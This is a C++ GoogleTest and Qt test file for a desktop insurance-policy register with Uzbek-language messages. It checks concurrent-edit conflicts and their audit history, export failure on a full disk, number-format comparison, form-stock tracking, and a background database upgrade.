TEST_P(RegisterWindow, AnEditOverAnotherWorkstationsChangeIsRefusedWithWhoChangedWhat) {
    TRegisterFixture f(Postgres());
    f.PrintFor(kKarimov, kKarimovRequisites);
    const std::int64_t id = TRegisterFixture::Records().at(0).Id;
    // The database's user beside the workstation's: PostgreSQL names it, SQLite keeps none.
    const QString dbUser = Postgres() ? PostgresConnection()->User : QString();
    f.Desktop.OnDialog = [&f, id, &dbUser](QDialog& shown) {
        auto& w = dynamic_cast<TRegisterWindow&>(shown);
        QAbstractItemModel& table = *w.Table->model();
        {
            TRegisterStore other(RegisterConnectionFromSettings(),
                                 {QStringLiteral("bobur"), QStringLiteral("office-2")});
            TPolicyRecord record = other.All().at(0);
            EXPECT_TRUE(SetFieldFromCell(record, TRecordField::Note, u"бланк олинди"));
            other.Edit(record, TRecordField::Note);
        }
        const QModelIndex number = table.index(0, static_cast<int>(kNumberColumn));
        const QModelIndex note = table.index(0, static_cast<int>(kNoteColumn));
        EXPECT_FALSE(table.setData(number, QStringLiteral("000777")));
        EXPECT_EQ(f.Desktop.Messages,
                  QStringList{QStringLiteral("№%1 ёзув шу орада ўзгартирилди, сизнинг "
                                             "ўзгартиришингиз ёзилмади: «Изоҳ» энди «бланк "
                                             "олинди» (bobur, office-2 компьютери). Жадвалда "
                                             "ёзувнинг ҳозирги қийматлари")
                                  .arg(id)});
        f.Desktop.Messages.clear();
        EXPECT_EQ(note.data().toString(), u"бланк олинди");
        EXPECT_EQ(number.data().toString(), QString());

        EXPECT_TRUE(table.setData(number, QStringLiteral("000777")));
        EXPECT_TRUE(f.Desktop.Messages.isEmpty()) << f.Desktop.Messages.join(' ').toStdString();
        // Leaving a cell as it was writes nothing more.
        EXPECT_TRUE(table.setData(number, QStringLiteral("000777")));

        w.Table->setCurrentIndex(table.index(0, 0));
        const struct {
            QString User, Workstation, What, From, To;
        } history[] = {
            {ActingUser().User,
             ActingUser().Workstation,
             QStringLiteral("Реестрга ёзилди"),
             {},
             {}},
            {QStringLiteral("bobur"),
             QStringLiteral("office-2"),
             QStringLiteral("Изоҳ"),
             {},
             QStringLiteral("бланк олинди")},
            {ActingUser().User,
             ActingUser().Workstation,
             QStringLiteral("Бланка рақами"),
             {},
             QStringLiteral("000777")},
        };
        EXPECT_EQ(w.History->rowCount(), static_cast<int>(std::size(history)));
        for (int row = 0; row < std::min(w.History->rowCount(), 3); ++row) {
            const auto& line = history[row];
            const auto cell = [&w, row](int column) {
                return w.History->item(row, column)->text();
            };
            EXPECT_TRUE(
                QRegularExpression(
                    QStringLiteral("^\\d{4}-\\d\\d-\\d\\dT\\d\\d:\\d\\d:\\d\\d[+-]\\d\\d:\\d\\d$"))
                    .match(cell(0))
                    .hasMatch())
                << cell(0).toStdString();
            EXPECT_EQ(
                QStringList({cell(1), cell(2), cell(3), cell(4), cell(5), cell(6)}),
                QStringList({line.User, dbUser, line.Workstation, line.What, line.From, line.To}))
                << row;
        }
        return false;
    };
    f.Form->RegisterItem->trigger();
    EXPECT_EQ(f.Desktop.DialogsShown, 1);
    EXPECT_TRUE(f.Desktop.Errors.isEmpty()) << f.Desktop.Errors.join(' ').toStdString();
    const TPolicyRecord stored = TRegisterFixture::Records().at(0);
    EXPECT_EQ(stored.Note, u"бланк олинди");
    EXPECT_EQ(stored.FormNumber, u"000777");
    EXPECT_EQ(stored.Version, 3);
}

// The disk fills up part-way through an export over an earlier one: the operator is told why,
// and the earlier file is left as it was, with nothing beside it.
TEST(Register, AnExportThatFailsPartWayLeavesTheEarlierFile) {
    const TSmallDisk disk;
    if (!disk.Mounted()) {
        GTEST_SKIP() << "No small disk to fill (mounting a tmpfs needs root): " << disk.Why();
    }
    {
        TRegisterStore store(RegisterConnectionFromSettings());
        for (int i = 1; i <= 3; ++i) {
            TPolicyRecord record{.PrintedAtUtc = "2027-03-19T09:00:00Z",
                                 .NotaryName = u"Нотариус " + QString::number(i).toStdU16String(),
                                 .NotaryRequisites = std::u16string(6000, u'Ж'),
                                 .SumDisplay = u"223 000 000",
                                 .PremiumDisplay = u"2 230 000"};
            store.Add(record);
        }
    }
    TRegisterFixture f;
    f.Desktop.SaveAs = disk.Path() + QStringLiteral("/march.csv");
    f.Desktop.OnDialog = [&f, &disk](QDialog& shown) {
        auto& w = dynamic_cast<TRegisterWindow&>(shown);
        TFormDriver::Retype(w.FilterText, QStringLiteral("нотариус 2"));
        w.ExportShown();
        QFile earlier(f.Desktop.SaveAs);
        EXPECT_TRUE(earlier.open(QIODevice::ReadOnly));
        const QByteArray before = earlier.readAll();
        earlier.close();
        EXPECT_GT(before.size(), 6000);
        QFile filler(disk.Path() + QStringLiteral("/filler"));
        EXPECT_TRUE(filler.open(QIODevice::WriteOnly));
        const QByteArray block(4096, 'x');
        while (filler.write(block) == block.size() && filler.flush()) {
        }
        filler.close();

        TFormDriver::Retype(w.FilterText, QString());
        QTest::mouseClick(w.Export, Qt::LeftButton);
        EXPECT_EQ(f.Desktop.Messages.size(), 1);
        EXPECT_TRUE(f.Desktop.Messages.value(0).startsWith(
            QStringLiteral("Error writing file \"%1\".").arg(f.Desktop.SaveAs)))
            << f.Desktop.Messages.join(' ').toStdString();
        EXPECT_TRUE(earlier.open(QIODevice::ReadOnly));
        EXPECT_TRUE(earlier.readAll() == before) << "the earlier export was changed";
        EXPECT_EQ(QDir(disk.Path()).entryList(QDir::Files), (QStringList{"filler", "march.csv"}));
        return false;
    };
    f.Form->RegisterItem->trigger();
    EXPECT_EQ(f.Desktop.DialogsShown, 1);
}

// A record printed on a workstation that groups digits otherwise opens without a word when its
// figures are the same numbers, and with one when they are not.
TEST(Register, RecordedFiguresAreComparedByTheirValue) {
    const struct {
        const char *Sum, *Premium;
        bool Said;
    } cases[] = {
        {"223.000.000", "2.230.000", false},
        {"223,000,000", "2 230 000", false},
        {"223000000", "2230000", false},
        {"223.000.000", "2.000.000", true},
    };
    for (const auto& c : cases) {
        TRegisterFixture f;
        f.PrintFor(kKarimov, kKarimovRequisites);
        ASSERT_TRUE(TRegisterFixture::ChangeBehindTheProgram(
            QStringLiteral("UPDATE policies SET sum_display = ?, premium_display = ?"),
            {QString::fromUtf8(c.Sum), QString::fromUtf8(c.Premium)}));
        f.Desktop.OnDialog = [](QDialog& shown) {
            auto& w = dynamic_cast<TRegisterWindow&>(shown);
            w.Table->setCurrentIndex(w.Table->model()->index(0, 0));
            return true;
        };
        f.Form->RegisterItem->trigger();
        EXPECT_EQ(f.Desktop.Messages.size(), c.Said ? 1 : 0)
            << c.Sum << " " << c.Premium << ": " << f.Desktop.Messages.join(' ').toStdString();
        EXPECT_EQ(f.Form->Label15->text(), u"2 230 000");
    }
}

// A note typed into its cell and confirmed with Enter, on a record another workstation spoiled
// meanwhile under a filter of issued forms: the note is refused with who changed what, and the
// record leaves the table, its premium the totals, as soon as the cell's editor has closed.
TEST(Register, ARecordSpoiledMeanwhileLeavesTheFilterWhenTheEditIsRefused) {
    TRegisterFixture f;
    f.PrintFor(kKarimov, kKarimovRequisites);
    f.Desktop.OnDialog = [&f](QDialog& shown) {
        auto& w = dynamic_cast<TRegisterWindow&>(shown);
        w.show();
        EXPECT_TRUE(QTest::qWaitForWindowExposed(&w));
        QAbstractItemModel& table = *w.Table->model();
        TFormDriver::Choose(w.Status, 1); // issued only
        {
            TRegisterStore other(RegisterConnectionFromSettings(),
                                 {QStringLiteral("bobur"), QStringLiteral("office-2")});
            TPolicyRecord record = other.All().at(0);
            EXPECT_TRUE(SetFieldFromCell(record, TRecordField::Status, u"бузилган"));
            other.Edit(record, TRecordField::Status);
        }
        const QModelIndex note = table.index(0, static_cast<int>(kNoteColumn));
        w.Table->setCurrentIndex(note);
        w.Table->edit(note);
        auto* editor = qobject_cast<QLineEdit*>(QApplication::focusWidget());
        EXPECT_NE(editor, nullptr);
        if (editor == nullptr) {
            return false;
        }
        TFormDriver::Type(editor, QStringLiteral("бланк олинди"));
        QTest::keyClick(editor, Qt::Key_Return);
        // The view commits what Enter confirmed on its next turn of the event loop.
        QCoreApplication::processEvents();
        EXPECT_EQ(f.Desktop.Messages.size(), 1);
        EXPECT_TRUE(f.Desktop.Messages.value(0).contains(
            QStringLiteral("«Ҳолати» энди «бузилган» (bobur, office-2 компьютери)")))
            << f.Desktop.Messages.join(' ').toStdString();
        QCoreApplication::processEvents();
        EXPECT_EQ(table.rowCount(), 0);
        EXPECT_TRUE(TotalsShown(w, u"Полислар: 0, мукофотлар жами: 0"))
            << w.TotalsLabel->text().toStdString();
        return false;
    };
    f.Form->RegisterItem->trigger();
    EXPECT_EQ(f.Desktop.DialogsShown, 1);
    const TPolicyRecord stored = TRegisterFixture::Records().at(0);
    EXPECT_EQ(stored.Note, u"");
    EXPECT_EQ(stored.Status, TRecordStatus::Spoiled);
}

// A policy printed on БВ 000102 is moved in the register to 000119, another form in stock: the
// operator is asked what became of 000102 (spoiled, here), and the stock follows the record.
// Printing next on 000119 is refused, as that form is the moved policy's; the next print goes on
// the form offered, and the usage report finds nothing amiss.
TEST_P(RegisterWindow, AFormNumberEditedMovesTheStockWithIt) {
    TRegisterFixture f(Postgres());
    const auto withStock = [](const auto& call) {
        TRegisterStore store(RegisterConnectionFromSettings());
        TFormStockStore stock(store);
        return call(stock);
    };
    withStock([](TFormStockStore& stock) {
        TFormBatch batch =
            ReadBatch(u"БВ", u"000101", u"000120", 2020y / May / 1, u"17", u"Каримова");
        stock.Receive(batch);
        return 0;
    });
    QStringList typed{QStringLiteral("000102")};
    const auto numbering = [&typed](QDialog& dialog) {
        auto& number = dynamic_cast<TFormNumberDialog&>(dialog);
        if (!typed.isEmpty()) {
            if (const QString next = typed.takeFirst(); !next.isEmpty()) {
                TFormDriver::Retype(number.Number, next);
            }
        }
        return true;
    };
    f.Desktop.OnDialog = numbering;
    f.PrintFor(kKarimov, kKarimovRequisites);
    ASSERT_EQ(TRegisterFixture::Records().at(0).FormNumber, u"000102");

    f.Desktop.AnswerYes = false;
    f.Desktop.OnDialog = [](QDialog& shown) {
        auto& w = dynamic_cast<TRegisterWindow&>(shown);
        QAbstractItemModel& table = *w.Table->model();
        const QModelIndex number = table.index(0, static_cast<int>(kNumberColumn));
        EXPECT_TRUE(table.setData(number, QStringLiteral("000119")));
        EXPECT_EQ(number.data().toString(), QStringLiteral("000119"));
        return false;
    };
    f.Form->RegisterItem->trigger();
    EXPECT_EQ(f.Desktop.Questions,
              QStringList{QStringLiteral("Полис БВ серияли 000102 бланкасидан олинмоқда. Бу бланка "
                                         "ишлатилмаган ва омборга қайтадими?\n\n«Ҳа» — омборга "
                                         "қайтади. «Йўқ» — бузилган деб ҳисобдан чиқарилади.")});

    typed = {QStringLiteral("000119"), QString()};
    f.Desktop.OnDialog = numbering;
    f.PrintFor(kSmith, kSmithRequisites, 1, QStringLiteral("223001"));
    EXPECT_EQ(f.Desktop.Messages,
              QStringList{QStringLiteral("БВ серияли 000119 бланкаси омборда эмас: у аллақачон "
                                         "берилган")});
    EXPECT_TRUE(f.Desktop.Errors.isEmpty()) << f.Desktop.Errors.join(' ').toStdString();
    const auto records = TRegisterFixture::Records();
    ASSERT_EQ(records.size(), 2u);
    EXPECT_EQ(records[0].FormSeries + u' ' + records[0].FormNumber, u"БВ 000101");
    EXPECT_EQ(records[1].FormSeries + u' ' + records[1].FormNumber, u"БВ 000119");

    const auto forms = withStock([](TFormStockStore& stock) { return stock.Forms(); });
    const auto form = [&forms](std::int64_t value) {
        return *std::find_if(forms.begin(), forms.end(),
                             [value](const TStockForm& f) { return f.Value == value; });
    };
    EXPECT_EQ(form(101).State, TFormState::Issued);
    EXPECT_EQ(form(119).State, TFormState::Issued);
    EXPECT_EQ(form(102).State, TFormState::Spoiled);
    EXPECT_EQ(form(102).SpoiledReason, u"полис реестрда БВ серияли 000119 бланкасига ўтказилди");
    const TStockReport report =
        BuildStockReport(withStock([](TFormStockStore& stock) { return stock.Batches(); }), forms,
                         2020y / May / 1, 2020y / May / 31, 2020y / May / 31);
    EXPECT_TRUE(report.Discrepancies.empty());
    ASSERT_EQ(report.Series.size(), 1u);
    EXPECT_EQ(RangesText(report.Series[0].Line(TStockLine::Issued).Ranges), u"000101, 000119");
    EXPECT_EQ(RangesText(report.Series[0].Line(TStockLine::Spoiled).Ranges), u"000102");
}

// The first start on a register the first version made, which the program brings up to date on
// a thread of its own: while it does, the menu's corner and the register window say how far it
// has got, not that the register did not answer; once it is done, the window shows the records.
TEST(Register, TheFirstStartOnAnOlderRegisterShowsTheUpgradesProgress) {
    const TRegisterConnection connection = RegisterConnectionFromSettings();
    ASSERT_TRUE(QDir().mkpath(QFileInfo(connection.Database).absolutePath()));
    {
        const TDirectConnection earlier(connection);
        MakeVersionOne(earlier, false);
    }
    // The upgrade held at its second step for as long as the test looks at it.
    std::mutex mutex;
    std::condition_variable changed;
    bool held = false;
    bool released = false;
    const TUpgradeWatch hold(connection.Name(), [&](const std::optional<TUpgradeProgress>& at) {
        std::unique_lock lock(mutex);
        if (!at || at->Step != 2 || held) {
            return;
        }
        held = true;
        changed.notify_all();
        changed.wait(lock, [&] { return released; });
    });
    const auto release = [&] {
        const std::lock_guard lock(mutex);
        released = true;
        changed.notify_all();
    };
    TRegisterFixture f;
    // Whatever fails, the window does not go while its upgrade is held.
    struct TReleaseAtLast {
        std::function<void()> Release;
        ~TReleaseAtLast() { Release(); }
    } const releaseAtLast{release};
    ASSERT_TRUE(QTest::qWaitFor([&] {
        const std::lock_guard lock(mutex);
        return held;
    }));
    const std::optional<TUpgradeProgress> at = UpgradeOf(connection.Name());
    ASSERT_TRUE(at.has_value());
    // A register of the first version takes every step after it.
    EXPECT_EQ(*at, (TUpgradeProgress{.Step = 2, .Steps = 12, .Percent = 0}));
    EXPECT_EQ(UpgradeText(*at), u"Реестр янгиланмоқда: 2-қадам (12 тадан), 0 %");
    EXPECT_TRUE(QTest::qWaitFor([&] {
        return f.Form->RegisterBacklog->text() == UpgradeText(*at);
    })) << f.Form->RegisterBacklog->text().toStdString();

    f.Desktop.OnDialog = [&](QDialog& shown) {
        auto& w = dynamic_cast<TRegisterWindow&>(shown);
        EXPECT_FALSE(w.UpgradeLabel->isHidden());
        EXPECT_TRUE(w.UpgradeLabel->text().startsWith(UpgradeText(*at)))
            << w.UpgradeLabel->text().toStdString();
        EXPECT_FALSE(w.FilterText->isEnabled());
        EXPECT_EQ(w.Table->model()->rowCount(), 0);
        release();
        EXPECT_TRUE(QTest::qWaitFor([&] { return w.Table->model()->rowCount() == 2; }));
        EXPECT_TRUE(w.UpgradeLabel->isHidden());
        EXPECT_TRUE(w.FilterText->isEnabled());
        EXPECT_EQ(w.Table->model()->index(0, 13).data().toString(), u"Алиев");
        return false;
    };
    f.Form->RegisterItem->trigger();
    EXPECT_EQ(f.Desktop.DialogsShown, 1);
    EXPECT_TRUE(f.Desktop.Errors.isEmpty()) << f.Desktop.Errors.join(' ').toStdString();
    EXPECT_TRUE(f.Desktop.Messages.isEmpty()) << f.Desktop.Messages.join(' ').toStdString();
    EXPECT_TRUE(QTest::qWaitFor([&] { return f.Form->RegisterBacklog->text().isEmpty(); }))
        << f.Form->RegisterBacklog->text().toStdString();
}

INSTANTIATE_TEST_SUITE_P(, RegisterWindow, testing::Values("SQLite", "PostgreSQL"),
                         [](const auto& info) { return std::string(info.param); });

} // namespace
